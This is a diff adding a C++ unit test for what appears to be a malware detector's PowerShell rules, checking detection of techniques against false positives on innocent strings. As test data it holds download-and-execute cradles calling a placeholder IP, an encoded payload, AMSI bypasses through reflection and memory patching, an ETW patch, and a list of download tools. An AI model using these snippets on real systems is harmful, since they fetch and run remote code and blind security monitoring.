@@ -139,6 +139,65 @@ TEST(Tells, BuiltinDecisions) {
   EXPECT_EQ(empty.entropy, 0.0);
 }
 
+// The cradle, AMSI and ETW tells hold for the technique (the parts of it
+// together, in a script) and not for the words alone, which the system's own
+// images and many programs carry: amsi.dll exports AmsiScanBuffer, the kernel
+// and ntdll name NtTraceEvent, code generators call FromBase64String and
+// shell-completion scripts pipe into Invoke-Expression.
+TEST(Tells, ScriptTechniquesNotTheirWords) {
+  const TellStore store;
+  const auto image = [](const std::string& words) {
+    std::string img = vantrel_test::pe_image({{".text", 512, 512}, {".rdata", 1024, 512, 0x40000040}}, 1536);
+    img.replace(1024, words.size(), words);
+    return img;
+  };
+  struct Case {
+    const char* label;
+    std::string bytes;
+    const char* rule;  // nullptr: no decision
+  };
+  const Case cases[] = {
+      {"web client cradle", "$c = New-Object Net.WebClient; IEX($c.DownloadString('http://198.51.100.1/x'))",
+       "rule:dropper_ps_cradle"},
+      {"piped cradle", "powershell -w hidden -c \"iwr http://198.51.100.1/a.ps1 | iex\"", "rule:dropper_ps_cradle"},
+      {"encoded payload", "iex ([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String('d3JpdGUtaG9zdCAx')))",
+       "rule:dropper_ps_cradle"},
+      {"assembly from the web", "[Reflection.Assembly]::Load((New-Object Net.WebClient).DownloadData($u))",
+       "rule:dropper_ps_cradle"},
+      {"cradle in a program", image("powershell -nop -c IEX (New-Object Net.WebClient).DownloadString('u')"),
+       "rule:dropper_ps_cradle"},
+      {"generated descriptor", "descriptor = global::System.Convert.FromBase64String(string.Concat(", nullptr},
+      {"completion script", "kubectl completion powershell | Out-String | Invoke-Expression", nullptr},
+      {"command lists", "curl,wget,invoke-webrequest,iwr,invoke-restmethod,irm,certutil DownloadFileError "
+                        "mshta,[scriptblock] powershell,cmd,invoke-expression,iex,bash,python", nullptr},
+      {"installer launch", "powershell.exe -ExecutionPolicy Bypass -NoProfile -File setup.ps1", nullptr},
+      {"amsi reflection",
+       "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils').GetField('amsiInitFailed','NonPublic,Static')"
+       ".SetValue($null,$true)",
+       "rule:evasion_amsi"},
+      {"amsi context", "$u = [Ref].Assembly.GetType('System.Management.Automation.AmsiUtils'); "
+                       "$u.GetField('amsiContext','NonPublic,Static').SetValue($null, [IntPtr]::Zero)",
+       "rule:evasion_amsi"},
+      {"amsi patch", "$p = [K32]::GetProcAddress($h, 'AmsiScanBuffer'); [K32]::VirtualProtect($p, 6, 0x40, [ref]$o)",
+       "rule:evasion_amsi"},
+      {"amsi image", image("AmsiScanBuffer AmsiContext AmsiInitialize VirtualProtect"), nullptr},
+      {"amsi words", "AmsiContext handles are opened with AmsiInitialize.", nullptr},
+      {"etw patch", "$f = [K32]::GetProcAddress($ntdll, 'EtwEventWrite'); [K32]::VirtualProtect($f, 1, 0x40, [ref]$o)",
+       "rule:evasion_etw"},
+      {"etw image", image("NtTraceEvent EtwEventWrite NtProtectVirtualMemory"), nullptr},
+      {"etw words", "NtTraceEvent is the system call behind ETW.", nullptr},
+  };
+  for (const Case& c : cases) {
+    const auto d = decide(store, c.bytes);
+    if (c.rule == nullptr) {
+      EXPECT_FALSE(d) << c.label << ": " << (d ? d->rules.front() : "");
+    } else {
+      ASSERT_TRUE(d) << c.label;
+      EXPECT_EQ(d->rules.front(), c.rule) << c.label;
+    }
+  }
+}
+
 TEST(Tells, InjectionNeedsHighEntropyAndTheFirstTwoMiB) {
   const TellStore store;
   // 256 distinct byte values in equal shares give entropy 8; the name adds a little skew.
